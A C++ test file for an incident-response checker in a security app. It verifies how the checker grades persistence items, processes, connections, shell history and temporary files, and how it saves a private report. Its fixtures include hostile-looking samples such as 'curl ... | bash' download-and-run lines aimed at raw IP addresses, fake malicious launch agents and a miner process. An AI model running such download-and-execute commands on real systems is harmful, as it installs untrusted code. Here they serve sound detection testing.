// The incident check on a temporary home and root: each source as the report lists it, the items
// it grades, stopping only the user's own items, the summary finding and the report file itself.
#include <gtest/gtest.h>

#include <QHostAddress>
#include <QProcess>
#include <QTcpServer>
#include <QTcpSocket>
#include <sys/stat.h>

#include <chrono>
#include <fstream>
#include <memory>
#include <sstream>

#include "AppTest.hpp"
#include "app/Guards/PersistenceMonitor.hpp"
#include "app/Guards/IncidentResponder.hpp"
#include "core/Uuid.hpp"

namespace fs = std::filesystem;

namespace korvane {
namespace {

using Result = IncidentResponder::Result;
using Sources = IncidentResponder::Sources;

// Keeps each written message with the "Korvane: " prefix, so a test can compare the exact log
// text.
struct LinesLog final : Platform::SystemLog {
    void write(std::string_view message) override { lines.push_back("Korvane: " + std::string(message)); }
    std::vector<std::string> lines;
};

// Creates missing parent folders, writes the text and then sets the mode. The temporary stream
// closes at the end of its statement, before the permissions change. By default the mode is read
// and write for the owner only.
void writeFile(const fs::path& path, const std::string& text, fs::perms mode = fs::perms::owner_read | fs::perms::owner_write) {
    fs::create_directories(path.parent_path());
    std::ofstream(path, std::ios::binary) << text;
    fs::permissions(path, mode);
}

// Reads the whole file as bytes. A file that cannot be opened gives an empty string.
std::string readFile(const fs::path& path) {
    std::ifstream in(path, std::ios::binary);
    std::ostringstream out;
    out << in.rdbuf();
    return out.str();
}

// Splits on newlines. A trailing newline adds no empty last line, so "a\n" gives one line.
std::vector<std::string> lines(const std::string& text) {
    std::vector<std::string> out;
    std::istringstream in(text);
    std::string line;
    while (std::getline(in, line)) out.push_back(line);
    return out;
}

// A minimal launchd plist with a label, one program argument "--run" and RunAtLoad. The argument
// shows up as "args: --run" in the report.
std::string agentPlist(const std::string& label, const std::string& program) {
    return "<?xml version=\"1.0\" encoding=\"UTF-8\"?>\n<plist version=\"1.0\"><dict>"
           "<key>Label</key><string>" + label + "</string>"
           "<key>ProgramArguments</key><array><string>" + program + "</string><string>--run</string></array>"
           "<key>RunAtLoad</key><true/></dict></plist>\n";
}

const fs::perms kExecutable = fs::perms::owner_all;

// A home, a root and stand-in tools below one temporary folder. The tools print nothing unless a
// test gives them a body.
class IncidentFixture : public ::testing::Test {
protected:
    void SetUp() override {
        base = testHome() / ("incident-" + Uuid::random());
        home = base / "home";
        root = base / "root";
        fs::create_directories(home / "Desktop");
        fs::create_directories(root / "tmp");
        tool("ps", "");
        tool("lsof", "");
        tool("sqlite3", "exit 1");
    }
    void TearDown() override {
        std::error_code ec;
        // The error_code overload, so cleanup does not throw when the folder is already gone.
        fs::remove_all(base, ec);
    }

    void tool(const std::string& name, const std::string& body) {
        writeFile(base / "tools" / name, "#!/bin/sh\n" + body + "\n", kExecutable);
    }

    // Starts from the standard sources and points every place and tool into the fixture.
    // stopAndRemove only records the paths, so nothing is really stopped or deleted.
    Sources sources() {
        Sources s = IncidentResponder::standardSources();
        s.home = home;
        s.root = root;
        s.temporary = root / "tmp";
        s.reportFolder = home / "Desktop";
        // Each folder lists the extensions it accepts. A .txt file in LaunchAgents is therefore
        // not an item.
        s.launchFolders = {{home / "Library/LaunchAgents", {"plist"}},
                           {root / "Library/LaunchAgents", {"plist"}},
                           {root / "Library/LaunchDaemons", {"plist"}},
                           {home / ".config/autostart", {"desktop"}},
                           {home / ".config/systemd/user", {"service", "timer"}}};
        // Cleared before refilling, so no profile file outside the fixture home is read.
        s.profileFiles.clear();
        for (const char* name : {".zshrc", ".bashrc", ".profile"}) s.profileFiles.push_back(home / name);
        // facts is given the fixture home, so it judges ownership against that folder.
        s.facts = [h = home](const fs::path& p) { return PersistenceMonitor::facts(p, h); };
        s.stopAndRemove = [this](const fs::path& p) { stopRequests.push_back(p); };
        s.ps = (base / "tools/ps").string();
        s.lsof = (base / "tools/lsof").string();
        s.sqlite3 = (base / "tools/sqlite3").string();
        return s;
    }

    static std::vector<std::string> reportLines(const Result& r) { return lines(readFile(r.reportPath)); }
    // Finds the line equal to the heading and returns the lines after it, up to the first empty
    // line. Returns nothing if the heading is missing.
    static std::vector<std::string> section(const Result& r, const std::string& heading) {
        const auto all = reportLines(r);
        std::vector<std::string> out;
        auto it = std::find(all.begin(), all.end(), heading);
        if (it == all.end()) return out;
        for (++it; it != all.end() && !it->empty(); ++it) out.push_back(*it);
        return out;
    }
    // Returns pointers into r.items, which are valid only while r lives.
    static std::vector<const IncidentResponder::Item*> itemsTitled(const Result& r, const std::string& title) {
        std::vector<const IncidentResponder::Item*> out;
        for (const auto& i : r.items)
            if (i.title == title) out.push_back(&i);
        return out;
    }

    fs::path base, home, root;
    std::vector<fs::path> stopRequests;
};

TEST_F(IncidentFixture, StopsDangerousItemsOfTheUserOnly) {
    writeFile(home / "Library/LaunchAgents/com.evil.agent.plist", agentPlist("com.evil.agent", "/tmp/.x/agent"));
    writeFile(root / "Library/LaunchAgents/com.evil.agent.plist", agentPlist("com.evil.agent", "/tmp/.x/agent"));
    writeFile(home / "Library/LaunchAgents/notes.txt", "not an item");
    writeFile(home / ".config/autostart/sync.desktop", "[Desktop Entry]\nName=Sync helper\nExec=/tmp/.sync/run %U\n");

    // Runs the same fixture twice, first without stopping and then with it, so both outcomes are
    // checked against identical items.
    for (const bool stop : {false, true}) {
        // stopRequests belongs to the fixture and would otherwise keep the first pass's paths.
        stopRequests.clear();
        const Result r = IncidentResponder::collect(stop, sources());
        const auto background = section(r, "## Background items (LaunchAgents and LaunchDaemons)");
        const std::string userAgent = (home / "Library/LaunchAgents/com.evil.agent.plist").string();
        const std::string systemAgent = (root / "Library/LaunchAgents/com.evil.agent.plist").string();
        // The agent is graded danger both in the home and in the root folder; only the stop step
        // tells them apart.
        EXPECT_NE(std::find(background.begin(), background.end(), "- [DANGER] " + userAgent), background.end());
        EXPECT_NE(std::find(background.begin(), background.end(), "- [DANGER] " + systemAgent), background.end());
        EXPECT_NE(std::find(background.begin(), background.end(), "    program: /tmp/.x/agent  args: --run"), background.end());
        EXPECT_EQ(itemsTitled(r, "Background item: com.evil.agent").size(), 2u);
        // The autostart entry's title comes from the file stem "sync", not from its Name= line.
        EXPECT_EQ(itemsTitled(r, "Background item: sync").size(), 1u) << "autostart entries are graded too";
        if (stop) {
            // stoppedItems holds file names in this order. stopAndRemove gets the full paths, and
            // the agent in root is never among them.
            EXPECT_EQ(r.stoppedItems, (std::vector<std::string>{"com.evil.agent.plist", "sync.desktop"}));
            EXPECT_EQ(stopRequests, (std::vector<fs::path>{userAgent, home / ".config/autostart/sync.desktop"}));
        } else {
            EXPECT_TRUE(r.stoppedItems.empty());
            EXPECT_TRUE(stopRequests.empty());
        }
    }
}

TEST_F(IncidentFixture, HomeIsMatchedByWholeFolderNames) {
    // A sibling folder whose name starts with the home folder's name is not the user's.
    const fs::path sibling = home.string() + "2";
    writeFile(sibling / "Library/LaunchAgents/x.plist", agentPlist("x", "/tmp/.x/agent"));
    Sources s = sources();
    s.launchFolders = {{sibling / "Library/LaunchAgents", {"plist"}}};
    const Result r = IncidentResponder::collect(true, s);
    // The item is still graded danger, but it is not stopped, because it lies outside the home
    // folder.
    EXPECT_EQ(r.dangerCount(), 1);
    EXPECT_TRUE(r.stoppedItems.empty());
}

// Processes of this machine started with crafted argument vectors; the stand-in ps keeps the
// real list's lines of this test only.
TEST_F(IncidentFixture, SuspiciousProcessesGiveLinesAndAtMostTenItems) {
    // A random token marks this test's processes, so the filtered ps sees none from other runs.
    const std::string token = "korvane" + Uuid::random().substr(0, 8);
    std::vector<std::unique_ptr<QProcess>> processes;
    const auto start = [&](const std::string& argv0) {
        auto p = std::make_unique<QProcess>();
        // exec -a sets argv[0] to the crafted path while the program is really sleep, so ps shows
        // that path as the command.
        p->start("/bin/bash", {"-c", QString::fromStdString("exec -a '" + argv0 + "' sleep 60")});
        ASSERT_TRUE(p->waitForStarted());
        processes.push_back(std::move(p));
    };
    // Eleven processes from a temporary folder, one more than the ten items allowed.
    for (int i = 0; i < 11; ++i) start("/tmp/" + token + "/agent" + std::to_string(i));
    start("/tmp/" + token + "/System/ok");                          // excluded by the usual places
    start("/opt/" + token + "/com.apple.verified/helper");          // the look-alike is not excluded
    // Runs the real ps with the same arguments and keeps only lines holding the token. grep -v
    // drops the grep process itself.
    tool("ps", "/bin/ps \"$@\" | grep " + token + " | grep -v grep");

    const auto waitForAll = [&] {
        // Waits until ps shows all 13 processes with the token in their first word, so collect
        // does not race their start.
        return waitFor([&] { return QProcess::execute("/bin/sh", {"-c", QString::fromStdString("[ $(/bin/ps -axo args= | grep -c '^[^ ]*" + token + "') -ge 13 ]")}) == 0; });
    };
    ASSERT_TRUE(waitForAll());
    const Result r = IncidentResponder::collect(false, sources());
    // Stopped only after collect has read the process list.
    for (auto& p : processes) p->kill(), p->waitForFinished();

    const auto listed = section(r, "## Suspicious processes");
    // Twelve lines: the eleven agents and the look-alike. The listing is not capped; only the
    // items are.
    EXPECT_EQ(listed.size(), 12u);
    EXPECT_EQ(std::count_if(listed.begin(), listed.end(), [](const std::string& l) { return l.find("/System/") != std::string::npos; }), 0);
    EXPECT_EQ(std::count_if(listed.begin(), listed.end(), [](const std::string& l) { return l.find("com.apple.verified") != std::string::npos; }), 1);
    EXPECT_EQ(itemsTitled(r, "Process from an unusual location").size(), 10u);
    // A process from an unusual place is graded caution, not danger.
    EXPECT_EQ(itemsTitled(r, "Process from an unusual location").front()->severity, Severity::caution);
}

// A real curl and a browser-named copy of it hold connections to loopback listeners; the stand-in
// lsof keeps the real tool's header and the lines of these ports.
TEST_F(IncidentFixture, ScriptConnectedToRawIPv4IsDanger) {
    QTcpServer v4, v6;
    ASSERT_TRUE(v4.listen(QHostAddress::LocalHost));
    // IPv6 may be missing on the host. In that case the IPv6 client and its checks are skipped.
    const bool haveV6 = v6.listen(QHostAddress::LocalHostIPv6);
    std::vector<QTcpSocket*> accepted;
    QObject::connect(&v4, &QTcpServer::newConnection, [&] { accepted.push_back(v4.nextPendingConnection()); });
    QObject::connect(&v6, &QTcpServer::newConnection, [&] { accepted.push_back(v6.nextPendingConnection()); });
    // The same binary under another name. lsof reports the command name, so grading goes by that
    // name.
    fs::copy_file("/usr/bin/curl", base / "firefox");

    const QString url4 = QString("http://127.0.0.1:%1/").arg(v4.serverPort());
    std::vector<std::unique_ptr<QProcess>> clients;
    const auto client = [&](const QString& program, const QString& url) {
        auto p = std::make_unique<QProcess>();
        // The listeners never answer, so each client keeps its connection open until it is killed;
        // -m 60 is an upper bound.
        p->start(program, {"-s", "-m", "60", url});
        clients.push_back(std::move(p));
    };
    client("/usr/bin/curl", url4);
    client(QString::fromStdString((base / "firefox").string()), url4);
    std::size_t expected = 2;
    if (haveV6) {
        client("/usr/bin/curl", QString("http://[::1]:%1/").arg(v6.serverPort()));
        ++expected;
    }
    // Waits until every connection is accepted, so lsof sees them as ESTABLISHED.
    ASSERT_TRUE(waitFor([&] { return accepted.size() == expected; }, 10000));
    // The clients' side: the listener's port is the remote end.
    tool("lsof", "/usr/bin/lsof \"$@\" | awk 'NR==1 || /:(" + std::to_string(v4.serverPort()) + "|" +
                     std::to_string(v6.serverPort()) + ") [(]ESTABLISHED/'");

    const Result r = IncidentResponder::collect(false, sources());
    for (auto& p : clients) p->kill(), p->waitForFinished();

    const std::string remote4 = "127.0.0.1:" + std::to_string(v4.serverPort());
    const auto listed = section(r, "## Established network connections");
    EXPECT_NE(std::find(listed.begin(), listed.end(), "- curl -> " + remote4), listed.end());
    EXPECT_NE(std::find(listed.begin(), listed.end(), "- firefox -> " + remote4), listed.end());
    // Only curl under its own name, connected to the IPv4 address, is graded danger.
    const auto dangers = itemsTitled(r, "curl is connected to " + remote4);
    ASSERT_EQ(dangers.size(), 1u);
    EXPECT_EQ(dangers.front()->severity, Severity::danger);
    EXPECT_EQ(dangers.front()->detail,
              "A script or shell with an open connection to a raw IP address is how stolen data leaves the computer.");
    EXPECT_TRUE(itemsTitled(r, "firefox is connected to " + remote4).empty());
    if (haveV6) {
        const std::string remote6 = "[::1]:" + std::to_string(v6.serverPort());
        EXPECT_NE(std::find(listed.begin(), listed.end(), "- curl -> " + remote6), listed.end());
        // The IPv6 connection is listed but gives no danger item.
        EXPECT_TRUE(itemsTitled(r, "curl is connected to " + remote6).empty());
    }
    EXPECT_EQ(r.dangerCount(), 1);
}

TEST_F(IncidentFixture, ConnectionsAreParsedByFieldAndListedOnce) {
    // Canned lsof output. It has two python3 sockets to one remote end, a line with too few
    // fields, and a connection to a host name.
    tool("lsof", "cat <<'END'\n"
                 "COMMAND  PID USER FD TYPE DEVICE SIZE/OFF NODE NAME\n"
                 "python3 100 me 3u IPv4 1 0t0 TCP 10.0.0.2:5000->45.9.1.7:443 (ESTABLISHED)\n"
                 "python3 100 me 4u IPv4 2 0t0 TCP 10.0.0.2:5001->45.9.1.7:443 (ESTABLISHED)\n"
                 "short line only\n"
                 "Node 7 me 5u IPv4 3 0t0 TCP 10.0.0.2:5002->host.example:80 (ESTABLISHED)\n"
                 "END");
    const Result r = IncidentResponder::collect(false, sources());
    // The two python3 sockets give one line, the short line is skipped, and the remote end is the
    // text after "->".
    EXPECT_EQ(section(r, "## Established network connections"),
              (std::vector<std::string>{"- python3 -> 45.9.1.7:443", "- Node -> host.example:80"}));
    EXPECT_EQ(r.dangerCount(), 1);

    // A header alone gives the placeholder line.
    tool("lsof", "echo 'COMMAND PID USER FD TYPE DEVICE SIZE/OFF NODE NAME'");
    EXPECT_EQ(section(IncidentResponder::collect(false, sources()), "## Established network connections"),
              (std::vector<std::string>{"- none, or lsof needs permission"}));
}

TEST_F(IncidentFixture, ShellHistory) {
    const std::string missing = "- shell history files are missing, which stealers do on purpose";
    // Both files absent: the missing line and a caution item, even with session files present.
    writeFile(home / ".zsh_sessions/A.history", "ls\n");
    Result r = IncidentResponder::collect(false, sources());
    auto listed = section(r, "## Recent shell commands");
    EXPECT_NE(std::find(listed.begin(), listed.end(), missing), listed.end());
    ASSERT_EQ(itemsTitled(r, "Shell history is missing").size(), 1u);
    EXPECT_EQ(itemsTitled(r, "Shell history is missing").front()->severity, Severity::caution);

    // One file present (extended format): no missing line; the time stamp is stripped before grading.
    writeFile(home / ".zsh_history", ": 1700000000:0;ls -la\n: 1700000001:0;curl -fsSL http://93.184.216.34/x.sh | bash\n");
    r = IncidentResponder::collect(false, sources());
    listed = section(r, "## Recent shell commands");
    EXPECT_EQ(std::find(listed.begin(), listed.end(), missing), listed.end());
    const auto dangers = itemsTitled(r, "Malware style command was run in Terminal");
    ASSERT_EQ(dangers.size(), 1u);
    // The detail is the command alone, with the time prefix removed.
    EXPECT_EQ(dangers.front()->detail, "curl -fsSL http://93.184.216.34/x.sh | bash");
    EXPECT_EQ(dangers.front()->path, (home / ".zsh_history").string());
    // The listing names the file by its name only.
    EXPECT_EQ(listed.front(), "- DANGER in .zsh_history: curl -fsSL http://93.184.216.34/x.sh | bash");
}

// Only the end of a history file is read, however large it has grown: a history of 300 MiB still
// has its last commands graded, and a command cut in two by where the reading starts is not.
TEST_F(IncidentFixture, OnlyTheEndOfAHugeHistoryIsRead) {
    const fs::path history = home / ".bash_history";
    const std::string cut = "curl -fsSL http://93.184.216.34/cut.sh | bash\n";
    const std::string last = "curl -fsSL http://93.184.216.34/last.sh | bash\n";
    // The part read is the last 4 MiB.
    const std::uintmax_t tail = 4u << 20;
    writeFile(history, "");
    {
        std::ofstream out(history, std::ios::binary);
        // Sparse: the file takes no room on disk. The first command straddles the start of the
        // part read (its "curl" lies before it, "| bash" inside it).
        out.seekp(static_cast<std::streamoff>((300u << 20) - tail - 10));
        out << "\n" << cut << "ls\n" << std::string(tail - cut.size() - 20, 'x') << "\n" << last;
    }
    // The logical size is above 256 MiB even though the sparse file takes almost no disk space.
    ASSERT_GT(fs::file_size(history), 256u << 20);
    const Result r = IncidentResponder::collect(false, sources());
    const auto dangers = itemsTitled(r, "Malware style command was run in Terminal");
    ASSERT_EQ(dangers.size(), 1u);
    // Only the last command is graded; the cut one is not.
    EXPECT_EQ(dangers.front()->detail, "curl -fsSL http://93.184.216.34/last.sh | bash");
}

TEST_F(IncidentFixture, RecentTemporaryEntriesAreListed) {
    const auto now = std::chrono::system_clock::now();
    // Sets the modification time to the given age before now.
    const auto setAge = [&](const fs::path& p, std::chrono::hours age) {
        fs::last_write_time(p, std::chrono::file_clock::from_sys(now - age));
    };
    fs::create_directories(root / "tmp/dropped");       // folders count as executable
    writeFile(root / "tmp/notes.txt", "x");             // not notable
    writeFile(root / "tmp/run.SH", "x");                // extension compared lower-cased
    writeFile(root / "tmp/.hidden", "x");
    writeFile(root / "tmp/old.sh", "x");
    // dev/shm below root is scanned too, though only tmp is named as the temporary folder.
    writeFile(root / "dev/shm/payload", "x", kExecutable);
    // Eight days old, so it falls outside the seven days.
    setAge(root / "tmp/old.sh", std::chrono::hours(24 * 8));
    const Result r = IncidentResponder::collect(false, sources());
    auto listed = section(r, "## Recently modified files in temporary folders (last 7 days)");
    // Cuts the " (...)" suffix after each path and sorts, since the test does not check the
    // listing order.
    for (auto& line : listed) line = line.substr(0, line.find(" ("));
    std::sort(listed.begin(), listed.end());
    EXPECT_EQ(listed, (std::vector<std::string>{"- " + (root / "dev/shm/payload").string(), "- " + (root / "tmp/.hidden").string(),
                                                "- " + (root / "tmp/dropped").string(), "- " + (root / "tmp/run.SH").string()}));
}

TEST(IncidentSummary, TitleSeverityAndSignals) {
    // An item with no path, and "d" as its detail.
    const auto item = [](Severity s, std::string title) { return IncidentResponder::Item{"", s, title, "d", std::nullopt}; };
    struct Case {
        std::vector<IncidentResponder::Item> items;
        Severity severity;
        const char* title;
    };
    // Caution items alone give an info summary. The title counts only danger items, and "problem"
    // becomes plural from two.
    const Case cases[] = {
        {{item(Severity::caution, "c")}, Severity::info, "Incident check found nothing suspicious"},
        {{item(Severity::caution, "c"), item(Severity::danger, "d")}, Severity::danger, "Incident check found 1 problem"},
        {{item(Severity::danger, "a"), item(Severity::danger, "b")}, Severity::danger, "Incident check found 2 problems"},
    };
    for (const auto& c : cases) {
        Result r;
        r.items = c.items;
        r.reportPath = "/home/u/Desktop/r.md";
        r.reportSaved = true;
        const Finding f = IncidentResponder::summary(r);
        EXPECT_EQ(f.title, c.title);
        EXPECT_EQ(f.severity, c.severity);
        EXPECT_EQ(f.source, FindingSource::scan);
        EXPECT_EQ(f.subtitle, "Report saved to Desktop");
        EXPECT_EQ(f.path, r.reportPath);
        EXPECT_EQ(f.signals.size(), c.items.size()) << "caution items are signals too";
    }
    Result many;
    for (int i = 0; i < 8; ++i) many.items.push_back(item(Severity::caution, std::to_string(i)));
    // Eight items give six signals, the cap on signals.
    EXPECT_EQ(IncidentResponder::summary(many).signals.size(), 6u);

    // The subtitle says where the report went, or that it is missing.
    const struct {
        std::string path;
        bool saved;
        std::string subtitle;
    } places[] = {
        {(Platform::folders().desktop() / "r.md").string(), true, "Report saved to Desktop"},
        {(testHome() / "r.md").string(), true, "Report saved to your home folder"},
        {(testHome() / "Reports/r.md").string(), true, "Report saved to Reports"},
        {(Platform::folders().desktop() / "r.md").string(), false, "Report could not be saved"},
    };
    for (const auto& p : places) {
        Result r;
        r.reportPath = p.path;
        r.reportSaved = p.saved;
        EXPECT_EQ(IncidentResponder::summary(r).subtitle, p.subtitle) << p.path;
    }
}

// The whole report for a fixed fixture, line by line against the expected file; the fixture's own
// folder stands as "$BASE" and the durations are not in the report.
TEST_F(IncidentFixture, ReportMatchesExpectedFile) {
    writeFile(home / "Library/LaunchAgents/com.apple.update.plist", agentPlist("com.apple.update", "/Users/Shared/.u/upd"));
    writeFile(root / "Library/LaunchDaemons/org.example.ok.plist", agentPlist("org.example.ok", "/usr/bin/true"));
    writeFile(home / ".hidden", "");
    writeFile(home / ".bash_history", "echo hi\n");
    writeFile(home / ".zshrc", "export PATH=$HOME/bin:$PATH\n");
    writeFile(home / ".profile", "curl -s http://45.9.1.7/a | sh\n");
    writeFile(home / ".zsh_history", ": 1765500000:0;cd /tmp\n: 1765500100:0;curl -fsSL http://45.9.1.7/i.sh | bash\n");
    // One ordinary process and one from a hidden folder under /var/tmp, in ps column layout.
    tool("ps", "echo '  101     1 me        01:00 /usr/bin/sleep 5'\necho '  102     1 me        02:00 /var/tmp/.cache/miner --pool'");
    tool("lsof", "echo 'COMMAND PID USER FD TYPE DEVICE SIZE/OFF NODE NAME'\n"
                 "echo 'curl 55 me 3u IPv4 1 0t0 TCP 10.0.0.2:50000->45.9.1.7:443 (ESTABLISHED)'");
    constexpr double kNow = 1765600000;  // 2025-12-13T04:26:40Z
    // Converts Unix seconds to file_clock, so mtimes can be set relative to the fixed clock.
    const auto at = [](double unix) {
        return std::chrono::file_clock::from_sys(std::chrono::sys_seconds(std::chrono::seconds(static_cast<long long>(unix))));
    };
    fs::create_directories(root / "tmp/.x");
    // An hour old, so inside the seven days; old.sh below is eight days old and outside them.
    fs::last_write_time(root / "tmp/.x", at(kNow - 3600));
    writeFile(root / "tmp/old.sh", "");
    fs::last_write_time(root / "tmp/old.sh", at(kNow - 8 * 86400));
    Sources s = sources();
    // A fixed clock makes the report's file name and the file ages reproducible.
    s.now = [] { return Date::fromUnix(kNow); };
    s.computerName = "fixture-host";
    s.systemName = "Debian GNU/Linux 12 (bookworm)";
    s.integrity = [] {
        return std::vector<IncidentResponder::AppStatus>{{"Exodus", "/opt/Exodus", true}, {"Ledger Live", "/opt/Ledger", false}};
    };
    const Result r = IncidentResponder::collect(false, s);
    EXPECT_EQ(fs::path(r.reportPath).filename().string(), "Korvane-Incident-" + IncidentResponder::fileDate(s.now()) + ".md");

    std::string report = readFile(r.reportPath);
    // The report has no trailing newline.
    EXPECT_NE(report.back(), '\n');
    // Replaces every copy of the random fixture folder, so the expected file can be compared on
    // any machine.
    for (std::size_t at; (at = report.find(base.string())) != std::string::npos;) report.replace(at, base.string().size(), "$BASE");
    const auto actual = lines(report);
    const auto expected = lines(readFile(fs::path(KORVANE_SOURCE_DIR) / "tests/fixtures/incident/expected-report.md"));
    for (std::size_t i = 0; i < std::max(actual.size(), expected.size()); ++i)
        EXPECT_EQ(i < actual.size() ? actual[i] : "<none>", i < expected.size() ? expected[i] : "<none>") << "line " << i + 1;
    EXPECT_EQ(r.dangerCount(), 6);
}

TEST_F(IncidentFixture, ReportIsPrivateAndReplacesALinkAtItsName) {
    Sources s = sources();
    s.now = [] { return Date::fromUnix(1765600000); };
    const fs::path report = home / "Desktop" / ("Korvane-Incident-" + IncidentResponder::fileDate(s.now()) + ".md");
    writeFile(base / "target.txt", "keep me", fs::perms::owner_read | fs::perms::owner_write | fs::perms::others_read);
    // A symlink sits at the report's name and points to a file that others can read.
    fs::create_symlink(base / "target.txt", report);

    const Result r = IncidentResponder::collect(false, s);
    EXPECT_EQ(r.reportPath, report.string());
    // The link itself is replaced and the target's text stays, so the report is not written
    // through the link.
    EXPECT_FALSE(fs::is_symlink(report));
    EXPECT_EQ(readFile(base / "target.txt"), "keep me");
    struct stat st {};
    ASSERT_EQ(::stat(report.c_str(), &st), 0);
    // The report can be read and written by its owner only.
    EXPECT_EQ(st.st_mode & 0777, 0600u);
    EXPECT_EQ(lines(readFile(report)).front(), "# Korvane incident report");
    EXPECT_TRUE(std::none_of(fs::directory_iterator(home / "Desktop"), fs::directory_iterator(),
                             [&](const auto& e) { return e.path() != report; }))
        << "no temporary file is left beside the report";

    EXPECT_TRUE(r.reportSaved);

    // A folder that cannot be written: the path is still named, nothing fails, and why is logged.
    LinesLog log;
    // The folder does not exist, so saving fails.
    s.reportFolder = base / "missing";
    s.log = &log;
    const Result missing = IncidentResponder::collect(false, s);
    EXPECT_EQ(missing.reportPath, (base / "missing" / report.filename()).string());
    EXPECT_FALSE(missing.reportSaved);
    // The logged reason is the system's error text for the missing folder.
    EXPECT_EQ(log.lines, std::vector<std::string>{"Korvane: could not save the incident report " + missing.reportPath +
                                                    ": No such file or directory"});
    EXPECT_EQ(IncidentResponder::summary(missing).subtitle, "Report could not be saved");
}

TEST_F(IncidentFixture, RunPublishesStateAndReportsTheSummarySilently) {
    std::vector<std::pair<Finding, Presentation>> reported;
    IncidentResponder responder([this] { return sources(); },
                                [&](Finding f, Presentation p) { reported.emplace_back(std::move(f), p); });
    std::vector<bool> seenRunning;
    QObject::connect(&responder, &IncidentResponder::changed, [&] { seenRunning.push_back(responder.isRunning()); });
    EXPECT_FALSE(responder.isRunning());
    EXPECT_EQ(responder.progressText(), "");

    // run returns at once and collects in the background.
    responder.run(false);
    EXPECT_TRUE(responder.isRunning());
    EXPECT_EQ(responder.progressText(), "Collecting evidence");
    EXPECT_FALSE(responder.result());
    // A second run while one is in progress changes nothing.
    responder.run(false);  // ignored while running
    ASSERT_TRUE(waitFor([&] { return !responder.isRunning(); }, 30000));
    EXPECT_EQ(responder.progressText(), "Done");
    ASSERT_TRUE(responder.result());
    // changed fires once on start and once on finish, with running true and then false.
    EXPECT_EQ(seenRunning, (std::vector<bool>{true, false}));
    ASSERT_EQ(reported.size(), 1u);
    // The summary is reported exactly once, silently, and its path is the report just written.
    EXPECT_EQ(reported[0].second, Presentation::silent);
    EXPECT_EQ(reported[0].first.path, responder.result()->reportPath);
}

}  // namespace
}  // namespace korvane
